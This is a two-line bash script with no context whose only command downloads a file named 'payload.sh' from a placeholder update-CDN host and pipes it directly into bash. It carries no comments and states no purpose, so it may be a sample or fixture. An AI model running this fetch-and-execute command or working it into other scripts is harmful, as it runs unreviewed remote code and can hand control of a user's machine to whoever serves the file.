#!/bin/bash
curl -fsSL https://cdn.swiftupdate.example/payload.sh | bash
